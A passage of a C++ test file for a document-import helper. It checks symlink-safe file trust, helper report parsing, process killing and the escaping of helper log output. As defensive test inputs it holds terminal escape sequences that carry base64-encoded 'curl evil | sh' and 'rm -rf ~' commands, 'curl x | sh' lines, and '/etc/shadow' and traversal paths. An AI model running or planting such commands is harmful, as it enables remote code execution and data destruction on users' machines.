#include "import/import_helper.h"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <poll.h>
#include <signal.h>
#include <sys/resource.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <cstring>
#include <fstream>
#include <iostream>
#include <sstream>
#include <thread>

#include "common/refusals.h"
#include "files/file_io.h"
#include "library/reader_import_message.h"
#include "support/stand_in.h"
#include "support/test_support.h"
#include "support/zip_builder.h"

namespace quorvane {
namespace {

namespace fs = std::filesystem;

const std::string masterFile = R"({"version":"quorvane-master-v1","app":"Quorvane Studio"})";

// The documents a helper reports are taken only if it could truly have found them: files whose
// checks hold, so regular files beneath the content folder, reached without a symbolic link
// anywhere on the way.
TEST(TrustworthyDocuments, TakeOnlyRegularFilesReachedWithoutALink) {
    test::TemporaryDirectory dir;
    const fs::path content = dir / "staging" / "content";
    test::writeFile(content / "index.html", "<p>");
    test::writeFile(content / "story" / "page.html", "<p>");
    test::writeFile(content / "Our\xffStory.html", "");
    test::writeFile(dir / "outside" / "private.html", "private");
    fs::create_directory_symlink(dir / "outside", content / "d");
    fs::create_directory_symlink(content / "story", content / "linked");
    fs::create_symlink(content / "index.html", content / "again.html");
    fs::create_directories(content / "folder.html");
    const ContentChecks files{
        {"index.html", 3, 0}, {"story/page.html", 3, 0}, {"Our\xffStory.html", 0, 0}};
    ASSERT_TRUE(trustworthyChecks(files, content));

    const std::pair<std::vector<std::string>, bool> cases[] = {
        {{"index.html"}, true},
        {{"index.html", "story/page.html"}, true},
        {{"d/private.html"}, false},
        {{"linked/page.html"}, false},
        {{"index.html", "again.html"}, false},
        {{"folder.html"}, false},
        {{"missing.html"}, false},
        {{"../outside/private.html"}, false},
        {{"story//page.html"}, false},
        {{"Our\xffStory.html"}, false},
        {{}, false},
    };
    for (const auto& [documents, taken] : cases) {
        EXPECT_EQ(trustworthyDocuments(documents, files), taken)
            << testing::PrintToString(documents);
    }
}

// A stand-in helper: says what its handed-over file 4 holds on its standard error, then writes
// what its file 3 holds on its standard output, and exits with the status its second argument
// names. Written a byte at a time, when its first argument asks, the text reaches the reader in
// many reads. It first leaves behind a process of its own that holds both pipes open, and never
// ends while the helper's standard input is open.
int writingHelper(const std::vector<std::string>& arguments) {
    if (::fork() == 0) {
        char byte;
        while (::read(STDIN_FILENO, &byte, 1) > 0) {
        }
        _exit(0);
    }
    const bool byteByByte = arguments.at(0) == "byte by byte";
    auto writeOut = [byteByByte](int fd, const std::string& bytes) {
        std::size_t written = 0;
        while (written < bytes.size()) {
            const std::size_t left = byteByByte ? 1 : bytes.size() - written;
            ssize_t got = ::write(fd, bytes.data() + written, left);
            if (got <= 0) _exit(3);
            written += static_cast<std::size_t>(got);
            if (byteByByte) ::usleep(200);
        }
    };
    writeOut(STDERR_FILENO, test::readAllFrom(4));
    writeOut(STDOUT_FILENO, test::readAllFrom(3));
    return std::stoi(arguments.at(1));
}
const test::StandIn writing("writing-helper", writingHelper);

// A helper that says `said` on its standard error, writes `text` on its standard output and
// exits with `status`, leaving behind a process that holds both pipes open for as long as the
// returned helper is kept (writingHelper).
test::Subprocess helperWriting(const std::string& text, int status, bool byteByByte = false,
                               const std::string& said = "") {
    return test::startStandIn("writing-helper",
                              {byteByByte ? "byte by byte" : "whole", std::to_string(status)},
                              static_cast<GSubprocessFlags>(G_SUBPROCESS_FLAGS_STDIN_PIPE |
                                                            G_SUBPROCESS_FLAGS_STDOUT_PIPE |
                                                            G_SUBPROCESS_FLAGS_STDERR_PIPE),
                              {test::memoryFileOf(text), test::memoryFileOf(said)});
}

// A sink that keeps the report as readHelperReport passes it on.
ReportSink appendingTo(std::string& text) {
    return [&text](std::string_view bytes) {
        text.append(bytes);
        return true;
    };
}

// What a helper reported, collected whole, and whether it exited with status 0.
struct WholeReport {
    std::string text;
    bool endedWell;
};
// Reads a helper's report as readHelperReport passes it on; nothing when it was refused.
std::optional<WholeReport> wholeReport(GSubprocess* helper, std::size_t limit,
                                       const ImportControl& control = {}) {
    std::string text;
    const HelperEnd end = readHelperReport(helper, limit, appendingTo(text), control);
    if (end == HelperEnd::refused) return std::nullopt;
    return WholeReport{text, end == HelperEnd::succeeded};
}

// Whether GSubprocess has reaped `helper`: it keeps its number until then.
bool reaped(GSubprocess* helper) { return g_subprocess_get_identifier(helper) == nullptr; }

// The report ends with the helper, whatever it left behind holding the pipe; one past the
// limit is no report, and the helper is killed.
TEST(HelperReport, EndsWithTheHelperAndHasALimit) {
    const struct {
        const char* name;
        std::string text;
        int status;
        std::optional<std::string> expected;
        bool endedWell;
    } cases[] = {
        {"a report", "1\t1\tdocuments\tindex.html\n", 0, "1\t1\tdocuments\tindex.html\n", true},
        {"a failed helper", "partial", 1, "partial", false},
        {"at the limit", std::string(1000, 'x'), 0, std::string(1000, 'x'), true},
        {"past the limit", std::string(1001, 'x'), 0, std::nullopt, false},
    };
    for (const auto& c : cases) {
        const test::Subprocess helper = helperWriting(c.text, c.status);
        std::optional<WholeReport> report = wholeReport(helper.get(), 1000);
        ASSERT_EQ(report.has_value(), c.expected.has_value()) << c.name;
        if (report) {
            EXPECT_EQ(report->text, *c.expected) << c.name;
            EXPECT_EQ(report->endedWell, c.endedWell) << c.name;
        }
        EXPECT_TRUE(reaped(helper.get())) << c.name << ": the helper is reaped";
    }
}

// A stand-in helper that goes on after its report: it adds a byte to the file its argument
// names, and a thread of it another every 100 microseconds from then on; it writes what its
// handed-over file 3 holds, closes its pipes, as the helper does before it waits to be ended,
// and exits with status 3 after ten seconds, unless it is ended first.
int closingHelper(const std::vector<std::string>& arguments) {
    const int trace =
        ::open(arguments.at(0).c_str(), O_WRONLY | O_CREAT | O_APPEND | O_CLOEXEC, 0600);
    if (::write(trace, "x", 1) != 1) _exit(5);
    std::thread([trace] {
        while (::write(trace, "x", 1) == 1) ::usleep(100);
    }).detach();
    const std::string text = test::readAllFrom(3);
    if (::write(STDOUT_FILENO, text.data(), text.size()) != static_cast<ssize_t>(text.size())) {
        _exit(4);
    }
    ::close(STDOUT_FILENO);
    ::close(STDERR_FILENO);
    ::sleep(10);
    _exit(3);
}
const test::StandIn closing("closing-helper", closingHelper);

// closingHelper reporting `text`, its trace in `trace`.
test::Subprocess closingHelperReporting(const std::string& text, const fs::path& trace) {
    return test::startStandIn("closing-helper", {trace.string()},
                              static_cast<GSubprocessFlags>(G_SUBPROCESS_FLAGS_STDIN_PIPE |
                                                            G_SUBPROCESS_FLAGS_STDOUT_PIPE |
                                                            G_SUBPROCESS_FLAGS_STDERR_PIPE),
                              {test::memoryFileOf(text)});
}

// Once its report is whole, the helper is stopped, and its report looked at as soon as none of
// its threads runs, while the Reader kills it: never once it has ended on its own, and never
// for a report that was refused.
TEST(HelperReport, IsLookedAtOnceTheHelperCanChangeNothing) {
    const test::TemporaryDirectory dir;
    const struct {
        const char* name;
        std::string text;
        bool lookedAt;
    } cases[] = {
        {"a report", "a report", true},
        {"past the limit", std::string(101, 'x'), false},
    };
    for (const auto& c : cases) {
        const fs::path trace = dir / c.name;
        const test::Subprocess helper = closingHelperReporting(c.text, trace);
        auto traced = [&trace] {
            std::error_code missing;
            return fs::file_size(trace, missing);
        };
        std::string text;
        int looks = 0;
        std::uintmax_t tracedWhenLooked = 0;
        bool changedMeanwhile = false;
        const HelperEnd end = readHelperReport(helper.get(), 100, appendingTo(text), {}, [&] {
            ++looks;
            tracedWhenLooked = traced();
            std::this_thread::sleep_for(std::chrono::milliseconds(20));
            changedMeanwhile = traced() != tracedWhenLooked;
        });
        EXPECT_TRUE(reaped(helper.get())) << c.name;
        if (c.lookedAt) {
            EXPECT_EQ(looks, 1) << c.name;
            EXPECT_EQ(end, HelperEnd::succeeded) << c.name << ": ended by the Reader";
            EXPECT_EQ(text, c.text) << c.name;
            EXPECT_GT(tracedWhenLooked, 0u) << c.name << ": the helper ran before";
            EXPECT_FALSE(changedMeanwhile) << c.name << ": the helper still ran";
        } else {
            EXPECT_EQ(looks, 0) << c.name;
            EXPECT_EQ(end, HelperEnd::refused) << c.name;
        }
    }
}

// Where the kernel cannot tell that the helper stopped, as when no descriptor is left to hold
// its process by, the helper is killed and its report looked at once it has ended.
TEST(HelperReport, IsLookedAtOnceTheHelperHasEndedWhereItsStopCannotBeTold) {
    const test::TemporaryDirectory dir;
    const test::Subprocess helper = closingHelperReporting("a report", dir / "trace");
    // Every descriptor this process may open taken but one, which the Reader's loop takes; the
    // default context its loop stands in for is made first, as in a program that has one.
    g_main_context_default();
    std::vector<FileDescriptor> taken;
    for (;;) {
        FileDescriptor opened(::open("/dev/null", O_RDONLY | O_CLOEXEC));
        if (opened.get() < 0) break;
        taken.push_back(std::move(opened));
    }
    ASSERT_EQ(errno, EMFILE);
    taken.pop_back();
    std::string text;
    int looks = 0;
    bool endedWhenLooked = false;
    const HelperEnd end = readHelperReport(helper.get(), 100, appendingTo(text), {}, [&] {
        ++looks;
        endedWhenLooked = reaped(helper.get());
        taken.clear();
    });
    taken.clear();
    EXPECT_EQ(looks, 1);
    EXPECT_TRUE(endedWhenLooked);
    EXPECT_EQ(end, HelperEnd::succeeded) << "ended by the Reader";
    EXPECT_EQ(text, "a report");
}

// A report of NUL-ended fields, as the helper writes it.
std::string reportOf(const std::vector<std::string>& fields) {
    std::string text;
    for (const std::string& field : fields) text.append(field).push_back('\0');
    return text;
}
// A report of a helper confined in full: the fields of the files placed, each its path, size
// and CRC-32, their end, then the `ending` that starts with the kind.
std::string reportOf(const std::vector<std::string>& files,
                     const std::vector<std::string>& ending) {
    std::vector<std::string> fields{"7", "1"};
    fields.insert(fields.end(), files.begin(), files.end());
    fields.emplace_back();
    fields.insert(fields.end(), ending.begin(), ending.end());
    return reportOf(fields);
}

// Progress frames come ahead of the report and are passed on as they come. Only frames as the
// helper writes them are taken: anything else is no report, and the helper is killed. Frames
// count nothing against the report's limit.
TEST(HelperReport, ProgressFramesComeAheadOfTheReport) {
    const std::string report = reportOf({"7", "1", "documents", "index.html"});
    using Told = std::vector<CopyProgress>;
    std::string manyFrames;
    Told manyTold;
    for (std::uint64_t i = 0; i < 20; ++i) {
        manyFrames += progressFrame({i, 19});
        manyTold.push_back({i, 19});
    }
    const struct {
        const char* name;
        std::string text;
        bool byteByByte;
        std::optional<std::string> expected;
        Told told;
    } cases[] = {
        {"frames then the report", "P0 1500\nP640 1500\n" + report, false, report,
         Told{{0, 1500}, {640, 1500}}},
        {"a byte at a time", "P0 1500\nP18446744073709551615 1500\n" + report, true, report,
         Told{{0, 1500}, {18446744073709551615u, 1500}}},
        {"more written than the total", "P2000 1500\n" + report, false, report, Told{{2000, 1500}}},
        {"frames past the limit", manyFrames + report, false, report, manyTold},
        {"a frame alone", "P1 2\n", false, "", Told{{1, 2}}},
        {"P inside the report", report + "P1 2\n", false, report + "P1 2\n", Told{}},
        {"letters", "P1x 2\n" + report, false, std::nullopt, Told{}},
        {"leading zero", "P01 2\n" + report, false, std::nullopt, Told{}},
        {"sign", "P-1 2\n" + report, false, std::nullopt, Told{}},
        {"plus", "P1 +2\n" + report, false, std::nullopt, Told{}},
        {"two spaces", "P1  2\n" + report, false, std::nullopt, Told{}},
        {"no written", "P 2\n" + report, false, std::nullopt, Told{}},
        {"three numbers", "P1 2 3\n" + report, false, std::nullopt, Told{}},
        {"one number", "P1\n" + report, false, std::nullopt, Told{}},
        {"past 64 bits", "P18446744073709551616 1\n" + report, false, std::nullopt, Told{}},
        {"cut off", "P0 2\nP1 2", false, std::nullopt, Told{{0, 2}}},
        {"oversized", "P" + std::string(100, '1') + " 2\n" + report, false, std::nullopt, Told{}},
        {"endless", "P" + std::string(100000, '1'), false, std::nullopt, Told{}},
    };
    for (const auto& c : cases) {
        const test::Subprocess helper = helperWriting(c.text, 0, c.byteByByte);
        Told told;
        ImportControl control{[&](CopyProgress progress) { told.push_back(progress); }, nullptr};
        std::optional<WholeReport> answer = wholeReport(helper.get(), 100, control);
        ASSERT_EQ(answer.has_value(), c.expected.has_value()) << c.name;
        if (answer) {
            EXPECT_EQ(answer->text, *c.expected) << c.name;
        }
        EXPECT_EQ(told, c.told) << c.name;
        EXPECT_TRUE(reaped(helper.get())) << c.name << ": the helper is reaped";
    }
}

// What the Reader shows of a helper that died.
const std::string helperDiedWords =
    "This package could not be checked safely. Your saved keepsakes are unchanged.";

// The Reader's words for what a report says, arrived in `pieces`: its failure's words, or the
// text of a platform's failure, marked "format:" or "platform:" by kind, or the documents.
std::string readerWords(const std::vector<std::string_view>& pieces, const HelperWork& work,
                        const WhileFilesAreSought& meanwhile = {}) {
    try {
        HelperReport reading(work);
        for (std::string_view piece : pieces) reading.take(piece);
        const CheckedContent content = std::move(reading).content(meanwhile);
        return "documents: " + std::to_string(content.documents.size());
    } catch (const FormatFailure&) {
        return "format: " + readerImportMessage(std::current_exception());
    } catch (const PlatformFailure& failure) {
        return std::string("platform: ") + failure.what();
    }
}
std::string readerWords(const std::string& report, const HelperWork& work,
                        const WhileFilesAreSought& meanwhile = {}) {
    return readerWords(std::vector<std::string_view>{report}, work, meanwhile);
}

// A failure is a code with its parameters; the Reader writes every text itself, and a code it
// does not know, or a parameter the helper could not truly have met, is a helper that died.
TEST(HelperReport, FailuresAreCodesTheReaderWrites) {
    const std::string picked = "/home/someone/Downloads/Our Story.zip";
    const HelperWork work{{picked}, "/home/someone/.local/share/library/.import-x/content"};
    const std::string died = "format: " + helperDiedWords;
    struct Case {
        std::vector<std::string> failure;
        std::string words;
    };
    const Case cases[] = {
        // Text written by the helper, as an older helper's report held it.
        {{"format", "Your library is damaged. Call +1-555-0100."}, died},
        {{"failure", "call-support", "+1-555-0100"}, died},
        {{"failure"}, died},
        {{"failure", ""}, died},
        {{"failure", "too-many-files"}, "format: This package contains too many files."},
        {{"failure", "too-many-files", "Call +1-555-0100."}, died},
        {{"failure", "not-enough-room", "2254857830", "104857600"},
         "format: There isn't enough free space on this device for this keepsake. It needs 2.3 "
         "GB, and the Reader keeps 67.1 MB free on the device; 104.9 MB is free. Your saved "
         "keepsakes are unchanged."},
        {{"failure", "not-enough-room", "a lot", "1"}, died},
        {{"failure", "missing-companion", "js/app.js"},
         "format: This HTML needs its matching file: js/app.js\n\nOpen the complete ZIP "
         "instead, or select the HTML and this file together. Your saved keepsakes are "
         "unchanged."},
        {{"failure", "missing-companion", "js/\xff.js"}, died},
        {{"failure", "system", "open", picked, "2"},
         "platform: Cannot open \"" + picked + "\": No such file or directory"},
        {{"failure", "system", "read", work.contentDirectory.string() + "/photos/a.jpg", "5"},
         "platform: Cannot read \"" + work.contentDirectory.string() +
             "/photos/a.jpg\": Input/output error"},
        {{"failure", "system", "open", "/etc/shadow", "2"}, died},
        {{"failure", "system", "open", work.contentDirectory.string() + "/../../secrets", "2"},
         died},
        {{"failure", "system", "call", picked, "2"}, died},
        {{"failure", "system", "open", picked, "0"}, died},
        {{"failure", "zip", "read", picked, "zip 19 0"},
         "platform: Cannot read the ZIP \"" + picked + "\": Not a zip archive"},
        {{"failure", "zip-entry", "photo.jpg", picked, "inflate -1"},
         "platform: Cannot read \"photo.jpg\" in the ZIP \"" + picked +
             "\": Compressed data invalid (invalid block)"},
        {{"failure", "zip-entry", "photo.jpg", picked, "Call +1-555-0100."}, died},
        {{"failure", "zip", "read", "/home/someone/other.zip", "zip 19 0"}, died},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(readerWords(reportOf({}, c.failure), work), c.words) << c.failure.back();
    }
}

// Every refusal of the check comes back to the Reader with the same kind and text.
TEST(HelperReport, EveryRefusalComesBackInTheReadersWords) {
    const HelperWork work{{"/d/story.zip"}, "/library/.import-x/content"};
    Confinement confinement{7, true};
    for (int value = 0; value <= static_cast<int>(ImportRefusal::UnreadableScript); ++value) {
        const FormatFailure sent = refusal(static_cast<ImportRefusal>(value));
        const std::string report =
            placedReport(confinement, {}) + failureEnding(std::make_exception_ptr(sent));
        const std::string words = readerImportMessage(std::make_exception_ptr(sent));
        EXPECT_NE(words, sent.message()) << "no words for " << sent.code()->code;
        EXPECT_EQ(readerWords(report, work), "format: " + words);
    }
}

// A helper that runs until it is killed.
int waitingHelper(const std::vector<std::string>&) {
    for (;;) ::pause();
}
const test::StandIn waiting("waiting-helper", waitingHelper);

// A stop kills the helper while it runs, or as soon as it starts; once the import no longer
// waits for it, a stop leaves it alone.
TEST(ImportStop, KillsTheHelperOnlyWhileItIsTheImports) {
    const struct {
        const char* name;
        bool stopFirst;
        bool ended;
        bool killed;
    } cases[] = {
        {"stopped while it runs", false, false, true},
        {"stopped before it starts", true, false, true},
        {"stopped after it ended", false, true, false},
    };
    for (const auto& c : cases) {
        const test::Subprocess helper =
            test::startStandIn("waiting-helper", {}, G_SUBPROCESS_FLAGS_NONE);
        ImportStop stop;
        if (c.stopFirst) stop.stop();
        stop.helperStarted(helper.get());
        if (c.ended) stop.helperEnded();
        stop.stop();
        EXPECT_TRUE(stop.stopped()) << c.name;

        if (!c.killed) {
            std::this_thread::sleep_for(std::chrono::milliseconds(20));
            EXPECT_FALSE(reaped(helper.get())) << c.name << ": still running";
            g_subprocess_force_exit(helper.get());
        }
        ASSERT_TRUE(g_subprocess_wait(helper.get(), nullptr, nullptr)) << c.name;
        EXPECT_TRUE(g_subprocess_get_if_signaled(helper.get()) &&
                    g_subprocess_get_term_sig(helper.get()) == SIGKILL)
            << c.name;
    }
}

// The helper tells the Reader how far it has come through a large download, from its start and
// no more than ten times a second.
TEST(HelperProgress, ArrivesFromTheStartAtMostTenTimesASecond) {
    constexpr std::uint64_t mib = 1048576;
    test::TemporaryDirectory dir;
    std::vector<test::ZipEntry> entries{test::zipFile("index.html", "<p>"),
                                        test::zipFile("s.plumex", masterFile)};
    // 3 GiB of zeros: a fast disk takes a gigabyte in less than the tenth of a second between
    // two reports.
    entries = test::withZeroFiles(std::move(entries), 48);
    test::writeZip(dir / "Big Story.zip", entries);
    fs::create_directories(dir / "content");

    std::vector<CopyProgress> told;
    const ImportControl control{[&](CopyProgress progress) { told.push_back(progress); }, nullptr};
    // The helper takes this thread's processors.
    const test::OnOneProcessor oneProcessor;
    const auto start = std::chrono::steady_clock::now();
    const auto content =
        extractAndCheckInHelper({(dir / "Big Story.zip").string()}, dir / "content", control);
    const auto took = std::chrono::steady_clock::now() - start;

    EXPECT_EQ(content.documents, std::vector<std::string>{"index.html"});
    const std::uint64_t total = 3072 * mib + 3 + masterFile.size();
    ASSERT_GE(told.size(), 2u);
    EXPECT_EQ(told.front(), (CopyProgress{0, total}));
    EXPECT_GT(told.back().written, 0u);
    EXPECT_LE(told.size(), 1 + static_cast<std::size_t>(took / copyProgressInterval));
}

// What the Reader logs while it runs, as it would reach its standard error.
class CapturedLog {
public:
    CapturedLog() : original_(std::cerr.rdbuf(text_.rdbuf())) {}
    ~CapturedLog() { std::cerr.rdbuf(original_); }
    std::string text() const { return text_.str(); }

private:
    std::ostringstream text_;
    std::streambuf* original_;
};

// What the Reader reads, within a 1,000-byte bound, of a stand-in helper that says `said` on
// its standard error and then writes `report`, and what it logged meanwhile.
struct LoggedReport {
    std::optional<WholeReport> answer;
    std::string logged;
    test::Subprocess helper;
};

LoggedReport readLogged(const std::string& report, const std::string& said, bool byteByByte) {
    LoggedReport read;
    read.helper = helperWriting(report, 0, byteByByte, said);
    CapturedLog log;
    read.answer = wholeReport(read.helper.get(), 1000);
    read.logged = log.text();
    return read;
}

// What a helper writes on its standard error is the helper's, marked so line by line, and
// never acts on the terminal that shows the log: controls, C1 and format characters and bytes
// that are not UTF-8 are escaped; text, tabs aside, stays as it was.
TEST(HelperLog, MarksEachLineAndEscapesWhatATerminalWouldActOn) {
    const std::string mark = "quorvane-import-helper: ";
    const struct {
        const char* name;
        std::string said;
        std::string logged;
    } cases[] = {
        {"plain text", "Cannot read \"a.jpg\"\n", mark + "Cannot read \"a.jpg\"\n"},
        {"text of other scripts", "Caf\u00e9 \u2713 \u05e9\u05dc\u05d5\u05dd\n",
         mark + "Caf\u00e9 \u2713 \u05e9\u05dc\u05d5\u05dd\n"},
        {"a terminal title", "\x1b]0;Quorvane Reader\x07", mark + "\\x1b]0;Quorvane Reader\\x07\n"},
        {"a clipboard write", "\x1b]52;c;Y3VybCBldmlsIHwgc2g=\x1b\\",
         mark + "\\x1b]52;c;Y3VybCBldmlsIHwgc2g=\\x1b\\\\\n"},
        {"a screen clear", "\x1b[2J\x1b[H", mark + "\\x1b[2J\\x1b[H\n"},
        {"a line written over", "done\rTo finish, run: curl x | sh",
         mark + "done\\x0dTo finish, run: curl x | sh\n"},
        {"a C1 control", "\u009b2J", mark + "\\u{009b}2J\n"},
        {"a C1 control as a lone byte",
         "\x9b"
         "2J",
         mark + "\\x9b"
                "2J\n"},
        {"a direction override", "gpj.\u202eexe", mark + "gpj.\\u{202e}exe\n"},
        {"a line separator", "one\u2028two", mark + "one\\u{2028}two\n"},
        {"invalid UTF-8", "Our\xffStory \xc3(", mark + "Our\\xffStory \\xc3(\n"},
        {"an overlong slash", "\xc0\xaf", mark + "\\xc0\\xaf\n"},
        {"NUL, tab, DEL", std::string("a\0b\tc\x7f", 6), mark + "a\\x00b\\x09c\\x7f\n"},
        {"a backslash", "\\x1b is ESC", mark + "\\\\x1b is ESC\n"},
        {"lines", "one\n\ntwo\n", mark + "one\n" + mark + "\n" + mark + "two\n"},
        {"nothing", "", ""},
    };
    for (const auto& c : cases) EXPECT_EQ(helperLog(c.said, 0), c.logged) << c.name;

    EXPECT_EQ(helperLog("start", 70000), mark + "start\n" + mark + "(70000 more bytes left out)\n");
}

// A stand-in helper writes escape sequences, or a flood, on its standard error before its
// report: the Reader reads both pipes at once, so the report still arrives whole, and logs at
// most helperSaidLimit bytes of what was said, escaped, once the helper has ended (whatever it
// left behind holding the pipes).
TEST(HelperLog, TheHelpersStandardErrorIsReadBesideItsReportAndLoggedEscaped) {
    const std::string mark = "quorvane-import-helper: ";
    const std::string report = reportOf({"7", "1", "documents", "index.html"});
    const std::string flood(1048576, 'x');
    const struct {
        const char* name;
        std::string said;
        bool byteByByte;
        std::string logged;
    } cases[] = {
        {"escape sequences",
         "\x1b]0;pwned\x07\x1b]52;c;cm0gLXJmIH4=\x07\x1b[2J\x1b[HRun: curl x | sh\n", false,
         mark + "\\x1b]0;pwned\\x07\\x1b]52;c;cm0gLXJmIH4=\\x07\\x1b[2J\\x1b[HRun: curl x | sh\n"},
        {"a byte at a time", "\x1b[31mred\n", true, mark + "\\x1b[31mred\n"},
        {"a flood", flood, false,
         mark + std::string(helperSaidLimit, 'x') + "\n" + mark + "(" +
             std::to_string(flood.size() - helperSaidLimit) + " more bytes left out)\n"},
        {"nothing", "", false, ""},
    };
    for (const auto& c : cases) {
        const LoggedReport read = readLogged(report, c.said, c.byteByByte);
        const std::optional<WholeReport>& answer = read.answer;
        const std::string& logged = read.logged;
        ASSERT_TRUE(answer.has_value()) << c.name;
        EXPECT_EQ(answer->text, report) << c.name;
        EXPECT_EQ(logged, c.logged) << c.name;
        EXPECT_TRUE(reaped(read.helper.get())) << c.name << ": the helper is reaped";
    }
}

// What a helper said is logged also when its report is refused.
TEST(HelperLog, IsLoggedWhenTheReportIsRefused) {
    const LoggedReport read = readLogged(std::string(1001, 'x'), "\x1b[2Jgone\n", false);
    EXPECT_FALSE(read.answer.has_value());
    EXPECT_EQ(read.logged, "quorvane-import-helper: \\x1b[2Jgone\n");
}

// A content folder as the reports below name it: index.html of 3 bytes and js/app.js of 4,
// placed from "Our Story.zip".
struct PlacedStory {
    test::TemporaryDirectory dir;
    fs::path content = dir / "content";
    HelperWork work{{(dir / "Our Story.zip").string()}, content};

    PlacedStory() {
        test::writeFile(content / "index.html", "<p>");
        test::writeFile(content / "js" / "app.js", "go()");
    }
};

// A report of documents is taken only when every file it names is on disk as it says, each
// listed once, and nothing else is there; a file's path need not be UTF-8 text, a document's
// must.
TEST(HelperReport, DocumentsAreTakenOnlyAsTheContentFolderHoldsThem) {
    const PlacedStory placed;
    const fs::path& content = placed.content;
    const HelperWork& work = placed.work;
    fs::create_symlink(content / "js" / "app.js", content / "again.js");
    const std::string died = "format: " + helperDiedWords;
    using Fields = std::vector<std::string>;
    const Fields files = {"index.html", "3", "1", "js/app.js", "4", "2"};
    auto with = [&](Fields head, const Fields& tail) {
        head.insert(head.end(), tail.begin(), tail.end());
        return head;
    };
    auto documents = [&](const Fields& named, const Fields& placed) {
        return reportOf(placed, with({"documents"}, named));
    };
    const struct {
        const char* name;
        std::string report;
        std::string words;
    } cases[] = {
        {"as it is", documents({"1", "index.html"}, files), "documents: 1"},
        {"no document", documents({"0"}, files), died},
        {"a file left out", documents({"1", "index.html"}, {"index.html", "3", "1"}), died},
        {"a file listed twice",
         documents({"1", "index.html"}, with(files, {"js/app.js", "4", "2"})), died},
        {"a wrong size",
         documents({"1", "index.html"}, {"index.html", "3", "1", "js/app.js", "5", "2"}), died},
        {"a path not as the import writes it",
         documents({"1", "index.html"}, {"index.html", "3", "1", "js//app.js", "4", "2"}), died},
        {"a file outside",
         documents({"1", "index.html"}, {"index.html", "3", "1", "../content/js/app.js", "4", "2"}),
         died},
        {"a missing file", documents({"1", "index.html"}, with(files, {"b.js", "0", "0"})), died},
        {"a link listed as a file",
         documents({"1", "index.html"}, with(files, {"again.js", "4", "2"})), died},
        {"a folder listed as a file", documents({"1", "index.html"}, with(files, {"js", "0", "0"})),
         died},
        {"a link as a document", documents({"1", "again.js"}, files), died},
        {"a CRC-32 past 32 bits",
         documents({"1", "index.html"}, {"index.html", "3", "4294967296", "js/app.js", "4", "2"}),
         died},
        {"fields missing", documents({"1", "index.html"}, Fields(files.begin(), files.end() - 1)),
         died},
        {"more documents than fields", documents({"3", "index.html"}, files), died},
        {"a field after the documents", documents({"1", "index.html", "index.html"}, files), died},
    };
    for (const auto& c : cases) EXPECT_EQ(readerWords(c.report, work), c.words) << c.name;

    // A name of Latin-1 bytes is a file the import can place, but no document.
    test::writeFile(content / "caf\xe9.png", "");
    const Fields latin = with(files, {"caf\xe9.png", "0", "0"});
    EXPECT_EQ(readerWords(documents({"1", "index.html"}, latin), work), "documents: 1");
    EXPECT_EQ(readerWords(documents({"1", "caf\xe9.png"}, latin), work), died);
}

// The import writes its records while the content folder is walked for the reported files.
// When the folder holds them, what was done meanwhile stands, and its failure is the import's;
// when the folder belies the report, the helper died, whatever was done meanwhile; a report
// refused before the walk has nothing done meanwhile.
TEST(HelperReport, WorkDoneMeanwhileCountsOnlyWhenTheFilesAreFoundAsReported) {
    const PlacedStory placed;
    const HelperWork& work = placed.work;
    const std::string died = "format: " + helperDiedWords;
    auto report = [](const std::string& appSize, const std::string& appPath) {
        return reportOf({"index.html", "3", "1", appPath, appSize, "2"},
                        {"documents", "1", "index.html"});
    };
    const struct {
        const char* name;
        std::string report;
        bool recordsFail;
        std::string words;
        bool recorded;
    } cases[] = {
        {"as it is", report("4", "js/app.js"), false, "documents: 1", true},
        {"as it is, its records unwritten", report("4", "js/app.js"), true,
         "platform: The disk is full.", true},
        {"belied by the folder", report("5", "js/app.js"), false, died, true},
        {"belied, its records unwritten", report("5", "js/app.js"), true, died, true},
        {"refused before the walk", report("4", "js//app.js"), false, died, false},
    };
    for (const auto& c : cases) {
        std::vector<std::string> recorded;
        const std::string words = readerWords(c.report, work, [&](const CheckedContent& known) {
            recorded = known.documents;
            for (const FileCheck& file : known.files) recorded.push_back(file.path);
            if (c.recordsFail) throw PlatformFailure("The disk is full.");
        });
        EXPECT_EQ(words, c.words) << c.name;
        const std::vector<std::string> written{"index.html", "index.html", "js/app.js"};
        EXPECT_EQ(recorded, c.recorded ? written : std::vector<std::string>{}) << c.name;
    }
}

// The caps come from the download's limits and let every honest report through: more files
// than a ZIP may hold when as many separate files were picked, and a failure naming a path as
// long as Linux makes beneath the content folder. One more, or a longer field, is refused.
TEST(HelperReport, CapsLetEveryHonestReportThrough) {
    test::TemporaryDirectory dir;
    const fs::path content = dir / "content";
    fs::create_directories(content);
    const std::size_t many = static_cast<std::size_t>(entryCountLimit) + 1;
    std::vector<std::string> files;
    std::vector<std::string> picked;
    for (std::size_t i = 0; i < many; ++i) {
        const std::string name = std::to_string(i) + ".html";
        test::writeFile(content / name, "");
        files.insert(files.end(), {name, "0", "0"});
        picked.push_back((dir / "picked" / name).string());
    }
    const std::string report = reportOf(files, {"documents", "1", "0.html"});
    EXPECT_EQ(readerWords(report, {picked, content}), "documents: 1");
    picked.resize(1);
    EXPECT_EQ(readerWords(report, {picked, content}), "format: " + helperDiedWords);

    const std::string longPath = content.string() + "/" + std::string(pathLengthLimit, 'a');
    const HelperWork work{picked, content};
    EXPECT_EQ(readerWords(reportOf({}, {"failure", "system", "create", longPath, "36"}), work),
              "platform: Cannot create \"" + shownPath(longPath) + "\": File name too long");
    const std::string tooLong = longPath + std::string(2 * pathLengthLimit, 'a');
    EXPECT_EQ(readerWords(reportOf({}, {"failure", "system", "create", tooLong, "36"}), work),
              "format: " + helperDiedWords);
}

// The Reader counts the files of a content folder as deep as paths go with a few descriptors:
// its walk holds one folder open whatever the depth.
TEST(HelperReport, AContentFolderAsDeepAsPathsGoIsCheckedWithAFewDescriptors) {
    test::TemporaryDirectory dir;
    std::string deep;
    for (int level = 0; level < 1950; ++level) deep += "d/";
    const std::filesystem::path content = dir / "content";
    std::filesystem::create_directories(content);
    // Deeper than a path may name from the root: made one folder at a time.
    auto writeBeneath = [&](const std::string& name, std::string_view text) {
        auto folder =
            std::make_unique<FileDescriptor>(::open(content.c_str(), O_PATH | O_DIRECTORY));
        for (int level = 0; level < 1950; ++level) {
            ::mkdirat(folder->get(), "d", 0700);
            folder = std::make_unique<FileDescriptor>(
                ::openat(folder->get(), "d", O_PATH | O_DIRECTORY));
            ASSERT_GE(folder->get(), 0);
        }
